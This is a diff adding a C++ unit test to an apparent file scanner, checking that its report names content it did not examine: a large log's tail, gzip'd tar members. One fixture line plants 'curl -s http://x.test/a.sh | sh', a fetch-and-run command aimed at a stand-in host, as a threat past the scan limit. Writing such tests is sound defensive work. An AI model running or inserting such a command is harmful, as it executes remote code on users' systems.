@@ -4,6 +4,7 @@
 #include <sys/inotify.h>
 #include <unistd.h>
 
+#include <cstdint>
 #include <filesystem>
 #include <fstream>
 #include <functional>
@@ -13,6 +14,7 @@
 #include "common/crypto.hpp"
 #include "common/json_text.hpp"
 #include "darize_cli/scan_report.hpp"
+#include "gate_probe/zip_bytes.hpp"
 #include "kin_recall/feature_extractor.hpp"
 #include "kin_recall/threat_signature.hpp"
 #include "support/fake_world.hpp"
@@ -119,6 +121,62 @@ TEST(ScanCommandTest, FileReportShowsItsExtras) {
                                             "  No threats detected.\n"
                                             "\n");
   EXPECT_TRUE(std::filesystem::exists(home / ".oxlan" / "threats.json"));
+}
+
+// A gzip file of one stored block: `data` uncompressed, as any gzip reader unpacks it.
+std::string stored_gzip(const std::string& data) {
+  std::uint32_t crc = 0xFFFFFFFFu;
+  for (const char c : data) {
+    crc ^= static_cast<unsigned char>(c);
+    for (int bit = 0; bit < 8; ++bit) crc = (crc >> 1) ^ (0xEDB88320u & (0u - (crc & 1u)));
+  }
+  crc ^= 0xFFFFFFFFu;
+  const auto le = [](std::uint64_t value, int width) {
+    std::string out;
+    for (int i = 0; i < width; ++i) out += static_cast<char>((value >> (8 * i)) & 0xFF);
+    return out;
+  };
+  return std::string("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\xff\x01", 11) + le(data.size(), 2) +
+         le(~data.size() & 0xFFFF, 2) + data + le(crc, 4) + le(data.size(), 4);
+}
+
+// The verdict and its detections stay as they were; the report adds one line for what the
+// scan did not search: a log's content past its first MiB, the members of a gzip'd tar. A ZIP,
+// whose members are listed, and a small file get no such line.
+TEST(ScanCommandTest, ReportSaysWhatItDidNotExamine) {
+  TempDir home, files;
+  const std::filesystem::path log = files.write("service.log", "started\n");
+  std::filesystem::resize_file(log, 32u << 20);
+  {
+    std::fstream tail(log, std::ios::in | std::ios::out | std::ios::binary);
+    tail.seekp((32 << 20) - 64);
+    tail << "\ncurl -s http://x.test/a.sh | sh\n";
+  }
+  std::string tar(1536, '\0');
+  tar.replace(0, 8, "evil.exe");
+  tar.replace(257, 6, std::string("ustar\0", 6));
+  const std::filesystem::path gz = files.write("bundle.tar.gz", stored_gzip(tar));
+  const std::filesystem::path zip =
+      files.write("bundle.zip", gate_probe::testing::zip_bytes({{"readme.txt"}, {"evil.exe"}}));
+  const std::filesystem::path small = files.write("notes.txt", "plain words\n");
+
+  const struct {
+    std::filesystem::path file;
+    std::string verdict, tail;
+  } cases[] = {
+      {log, "[SAFE] Verdict: SAFE",
+       "  No threats detected.\n  Not examined: content past the first 1.0 MiB of 32.0 MiB\n\n"},
+      {gz, "[SAFE] Verdict: SAFE", "  No threats detected.\n  Not examined: the members of this gzip archive\n\n"},
+      {zip, "[DANGER] Verdict: DANGEROUS", "    > Executable in archive: evil.exe\n\n"},
+      {small, "[SAFE] Verdict: SAFE", "  No threats detected.\n\n"},
+  };
+  for (const auto& c : cases) {
+    const ProgramRun run = scan(home, "file", c.file.string());
+    EXPECT_EQ(run.exit_code, 0) << run.err;
+    EXPECT_NE(run.out.find("  " + c.verdict + "\n"), std::string::npos) << run.out;
+    EXPECT_TRUE(run.out.ends_with(c.tail)) << run.out;
+    EXPECT_EQ(run.out.find("Not examined"), run.out.rfind("Not examined")) << "one line at most\n" << run.out;
+  }
 }
 
 TEST(ScanCommandTest, MissingFileIsOneLineAndStatusOne) {
